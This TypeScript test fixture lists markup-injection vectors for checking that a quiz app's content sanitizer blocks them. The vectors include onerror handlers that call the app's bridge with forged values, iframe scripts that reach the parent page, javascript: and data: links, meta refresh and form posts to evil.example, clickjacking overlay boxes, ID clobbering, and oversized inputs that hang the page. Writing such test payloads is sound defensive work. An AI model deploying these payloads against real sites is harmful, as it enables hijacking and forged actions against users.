// Markup an attacker would put into a shown field, the way the content server
// would pass it on. Every vector, if anything in it ran, would leave a mark:
// the page-wide `__pwned` (in the page or in its parent), a bridge call with
// the text "forged", a request to evil.example, or the page gone elsewhere.
// The browser tests and the generated-input run both take these.

export const EVIL = "https://evil.example";

/**
 * Content that runs nothing and yet would take the page over: a box over the
 * rows and buttons that catches the taps meant for them, paint over another
 * row's answer, classes and attributes that stand for the page's state, and
 * styles that fetch by functions of other names.
 */
export const BOX_VECTORS: { name: string; markup: string }[] = [
  { name: "fixed box over the page", markup: `<span style="position:fixed; left:0; top:0; width:100vw; height:100vh; z-index:2147483647; display:block; background:rgba(255,0,0,.4)">盖</span>` },
  { name: "absolute box with a forged tip link", markup: `<a type="lo" loarray="66" onclick="onImgPopMsgClick(this)" style="position:absolute; top:0; left:0; right:0; bottom:0; z-index:99; display:block">假</a>` },
  { name: "box moved over the rows", markup: `<div style="margin-top:-600px; margin-left:-40px; padding:0 0 1200px 0; transform:translateY(-300px) scale(8); background:rgba(0,0,255,.4)">移</div>` },
  { name: "page state classes and attributes", markup: `<div class="answer_for_click on" answerId="forged"><div class="dl">伪</div></div><span class="point_box display-none on">x</span>` },
  {
    name: "style functions that fetch, and an SVG paint",
    markup: `<span style="background-image:src('${EVIL}/s.png'); border-image:-webkit-cross-fade(url(${EVIL}/a.png), url(${EVIL}/b.png), 50%); list-style:attr(x url)">取</span><svg><rect width="9" height="9" fill="url(${EVIL}/f.svg#p)" stroke="url(${EVIL}/g.svg#q)"></rect></svg>`,
  },
];
export const ATTACK_VECTORS: { name: string; markup: string }[] = [
  { name: "handler on a broken picture", markup: `<img src=x onerror="window.__pwned=1;app.toJson();app.goDetails('forged','forged')">` },
  { name: "handler forging an error report", markup: `<img src=x onerror="app.addQuestionTitleBtns(1,'forged','')">` },
  { name: "handler choosing an answer", markup: `<img src=x onerror="app.userDoAnswer('forged-answer');app.submitSingleAnswer('forged')">` },
  { name: "frame reaching its parent", markup: `<iframe srcdoc="<script>parent.__pwned=1;parent.app.toJson()</script>"></iframe>` },
  { name: "script element", markup: `<script>window.__pwned=1</script>` },
  { name: "javascript: link", markup: `<a href="javascript:window.__pwned=1" class="fmt-link">点此</a>` },
  { name: "vbscript: and data: links", markup: `<a href="vbscript:msgbox(1)">v</a><a href="data:text/html,<script>parent.__pwned=1</script>">d</a>` },
  { name: "refresh to another host", markup: `<meta http-equiv="refresh" content="0;url=${EVIL}/moved">` },
  { name: "form posting out", markup: `<form action="${EVIL}/post" method="post"><input name="q" value="1" type="submit"></form>` },
  { name: "base moving relative addresses", markup: `<base href="${EVIL}/">` },
  { name: "style sheet, import and font from outside", markup: `<link rel="stylesheet" href="${EVIL}/s.css"><style>@import url(${EVIL}/i.css);@font-face{font-family:x;src:url(${EVIL}/f.woff)}</style>` },
  { name: "tracker picture and video poster", markup: `<img src="${EVIL}/t.gif"><video poster="${EVIL}/p.jpg"></video>` },
  { name: "fetching style attribute", markup: `<span style="color:red;background:url(${EVIL}/b.png)">红</span>` },
  { name: "object and embed", markup: `<object data="${EVIL}/o.swf"></object><embed src="${EVIL}/e.swf">` },
  { name: "handler in SVG and MathML", markup: `<svg><script>window.__pwned=1</script><a><animate attributeName=href values=javascript:window.__pwned=1 /></a></svg><math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math>` },
  { name: "picture input and data: page", markup: `<input type="image" src="${EVIL}/i.png"><img src="data:text/html,<script>parent.__pwned=1</script>">` },
  { name: "element named as the CMS flag", markup: `<a id="nolmarCmsFlag">x</a><img name="nolmarCmsFlag" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">` },
  { name: "element taking the correct-answer id", markup: `<span id="okAnswersLabel">forged</span><div id="question_title">forged</div><div id="zdlist"></div>` },
  { name: "handler on a tip link", markup: `<a type="lo" loarray="1" onclick="window.__pwned=1">知识点</a>` },
  ...BOX_VECTORS,
];


/**
 * Content past the bounds of a field: each would hold the page's main thread
 * for seconds unbounded. Each ends, on the page, with the cut notice.
 */
export const OVERSIZED_CONTENT: { name: string; markup: () => string }[] = [
  { name: "1 MB of nested elements", markup: () => "<div>".repeat(200_000) + "深" },
  { name: "100,000 attributes on one element", markup: () => `<span ${Array.from({ length: 100_000 }, (_, i) => `a${i}=""`).join(" ")}>多</span>` },
  { name: "20,000 unclosed b", markup: () => "<b>粗".repeat(20_000) },
  { name: "100,000 list rows", markup: () => `<ul>${"<li>项</li>".repeat(100_000)}</ul>` },
  { name: "1 MB of text", markup: () => "a long text ".repeat(83_334) },
];

/** Every vector in one text, for fields that should be tried with all of them at once. */
export const ALL_VECTORS = ATTACK_VECTORS.map((v) => v.markup).join("");
